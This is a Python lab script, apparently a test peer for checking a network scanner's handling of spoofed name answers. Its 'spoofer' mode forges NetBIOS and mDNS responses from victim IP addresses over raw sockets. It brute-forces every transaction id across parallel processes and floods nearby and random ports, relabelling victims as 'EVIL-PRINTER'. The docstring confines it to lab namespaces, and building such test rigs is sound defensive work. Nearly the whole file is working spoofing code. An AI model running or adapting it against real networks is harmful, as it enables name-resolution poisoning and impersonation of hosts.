"""Peers of the name-spoofing lab. Run only inside the lab's namespaces.

  spoof_peer.py silent OWN_IP
      Listens on UDP 137 and 5353 of OWN_IP and never answers: a host whose
      questions stay open for the scanner's whole wait, and whose ports send
      no port-unreachable.

  spoof_peer.py spoofer OWN_IP SCANNER_IP VICTIMS
      Answers the scanner's NetBIOS and mDNS queries to OWN_IP honestly, as
      SPOOFER / spoofer.local. Each new source port a query came from starts
      a flood of forged answers from every address of VICTIMS (comma list):
      every transaction id to that port, from the victims' port of the
      protocol the query came by, then both protocols' answers with random
      ids to the ports around it and to random ones. The forged answers
      name each victim EVIL-PRINTER (a file server) and evil-printer.local,
      with the services of a printer; the mDNS ones answer both the reverse
      and the service query in one packet.

  spoof_peer.py sweep VICTIM PROTOCOL SCANNER_IP PORT PART PARTS
      One of the spoofer's processes for one port: every id i with
      i % PARTS == PART, from VICTIM's port PROTOCOL.

  With SPOOF_READY=FILE in the environment, FILE is made once the sockets
  are open; with SPOOF_IDLE=FILE, FILE exists while no flood runs. The spoofer needs root in its namespace (a raw socket).
"""
import os
import random
import select
import socket
import struct
import subprocess
import sys
import threading

NETBIOS, MDNS = 137, 5353
# Processes that share the sweep of every id to one port.
SWEEP_PARTS = 4


def ready():
    path = os.environ.get("SPOOF_READY")
    if path:
        open(path, "w").close()


def listeners(own_ip):
    socks = []
    for port in (NETBIOS, MDNS):
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind((own_ip, port))
        socks.append(s)
    return socks


def dns_name(text):
    out = b""
    for label in text.split("."):
        out += bytes([len(label)]) + label.encode()
    return out + b"\0"


def reverse_name(ip):
    return ".".join(reversed(ip.split("."))) + ".in-addr.arpa"


def ptr(owner, target):
    data = dns_name(target)
    return dns_name(owner) + struct.pack("!HHIH", 12, 1, 120, len(data)) + data


def mdns_answer(ident, records, question=None):
    """A response holding records; with question (the query's own question
    bytes), it is repeated."""
    qd = 1 if question else 0
    return struct.pack("!HHHHHH", ident, 0x8400, qd, len(records), 0, 0) + (question or b"") + \
        b"".join(records)


def service_records(types):
    return [ptr("_services._dns-sd._udp.local", t + ".local") for t in types]


def netbios_answer(ident, name):
    wildcard = bytes([32]) + b"CK" + b"A" * 30 + b"\0"
    entries = b""
    for suffix in (0x00, 0x20):
        entries += name.ljust(15).encode()[:15] + bytes([suffix]) + struct.pack("!H", 0x0400)
    data = bytes([2]) + entries + b"\x02" + b"\0" * 45
    return struct.pack("!HHHHHH", ident, 0x8400, 0, 1, 0, 0) + wildcard + \
        struct.pack("!HHIH", 0x21, 1, 0, len(data)) + data


def question_of(query):
    """The question section of a one-question DNS query, or None."""
    if len(query) < 12 or struct.unpack("!H", query[4:6])[0] != 1:
        return None
    end = 12
    while end < len(query) and query[end] != 0:
        end += 1 + query[end]
    return query[12:end + 5] if end + 5 <= len(query) else None


def run_silent(own_ip):
    socks = listeners(own_ip)
    ready()
    while True:
        for s in select.select(socks, [], [])[0]:
            s.recv(9216)


def udp_ip(src, dst, sport, dport, payload):
    length = 8 + len(payload)
    # Checksum 0: none, as IPv4 allows; the kernel fills in the IP header's.
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + length, 0, 0, 64, 17, 0,
                         socket.inet_aton(src), socket.inet_aton(dst))
    return header + struct.pack("!HHHH", sport, dport, length, 0) + payload


def forged_answer(victim, protocol):
    """With id 0: what names victim EVIL-PRINTER, a printer."""
    if protocol == NETBIOS:
        return netbios_answer(0, "EVIL-PRINTER")
    records = [ptr(reverse_name(victim), "evil-printer.local")]
    return mdns_answer(0, records + service_records(["_ipp._tcp", "_printer._tcp"]))


def run_sweep(victim, protocol, scanner_ip, port, part, parts):
    """Every id i with i % parts == part, in random order, in one forged
    answer each: one of the processes that share a sweep."""
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    answer = forged_answer(victim, protocol)
    head, tail = udp_ip(victim, scanner_ip, protocol, port, answer)[:28], answer[2:]
    ids = list(range(part, 65536, parts))
    random.shuffle(ids)
    packets = [head + struct.pack("!H", i) + tail for i in ids]
    for packet in packets:
        try:
            raw.sendto(packet, (scanner_ip, 0))
        except OSError:
            pass  # a full queue only loses one forged packet


def run_spoofer(own_ip, scanner_ip, victims):
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    socks = listeners(own_ip)
    # The forged answers with id 0: each packet sent is one of them with
    # another id in its first two bytes.
    forged = [(v, sport, forged_answer(v, sport)) for v in victims for sport in (MDNS, NETBIOS)]
    flooded = set()
    lock = threading.Lock()
    running = [0]
    idle = os.environ.get("SPOOF_IDLE")

    def mark_idle(now_idle):
        if not idle:
            return
        if now_idle:
            open(idle, "w").close()
        elif os.path.exists(idle):
            os.unlink(idle)

    def flood_port(port, protocol, ids):
        packets = [(udp_ip(v, scanner_ip, sport, port, answer)[:28], answer[2:])
                   for v, sport, answer in forged if sport == protocol]
        for head, tail in packets:
            for i in ids:
                try:
                    raw.sendto(head + struct.pack("!H", i) + tail, (scanner_ip, 0))
                except OSError:
                    pass  # a full queue only loses one forged packet

    def flood(port, protocol):
        try:
            flood_all(port, protocol)
        finally:
            with lock:
                running[0] -= 1
                mark_idle(running[0] == 0)

    # The answers of the protocol the port was learnt by first, every id, as
    # fast as it goes; then the ports around it and random ones.
    def flood_all(port, protocol):
        # Shared by processes, so that all ids arrive within the scanner's wait.
        for v in victims:
            sweeps = [subprocess.Popen([sys.executable, __file__, "sweep", v, str(protocol),
                                        scanner_ip, str(port), str(part), str(SWEEP_PARTS)])
                      for part in range(SWEEP_PARTS)]
            for sweep in sweeps:
                sweep.wait()
        near = [p for p in range(port - 64, port + 65) if 1024 <= p < 65536 and p != port]
        for p in near + [random.randrange(32768, 61000) for _ in range(256)]:
            for sport in (MDNS, NETBIOS):
                flood_port(p, sport, [random.getrandbits(16) for _ in range(64)])

    mark_idle(True)
    ready()
    while True:
        for s in select.select(socks, [], [])[0]:
            query, (src, sport) = s.recvfrom(9216)
            if src != scanner_ip or len(query) < 12:
                continue
            ident = struct.unpack("!H", query[:2])[0]
            if s.getsockname()[1] == NETBIOS:
                answer = netbios_answer(ident, "SPOOFER")
            elif b"_services" in query:
                answer = mdns_answer(ident, service_records(["_ssh._tcp"]), question_of(query))
            else:
                answer = mdns_answer(ident, [ptr(reverse_name(own_ip), "spoofer.local")],
                                     question_of(query))
            s.sendto(answer, (src, sport))
            with lock:
                if sport in flooded:
                    continue
                flooded.add(sport)
                running[0] += 1
                mark_idle(False)
            protocol = s.getsockname()[1]
            threading.Thread(target=flood, args=(sport, protocol), daemon=True).start()


def main():
    if len(sys.argv) == 3 and sys.argv[1] == "silent":
        run_silent(sys.argv[2])
    elif len(sys.argv) == 8 and sys.argv[1] == "sweep":
        run_sweep(sys.argv[2], int(sys.argv[3]), sys.argv[4], *map(int, sys.argv[5:8]))
    elif len(sys.argv) == 5 and sys.argv[1] == "spoofer":
        run_spoofer(sys.argv[2], sys.argv[3], sys.argv[4].split(","))
    else:
        sys.exit(__doc__)


if __name__ == "__main__":
    main()
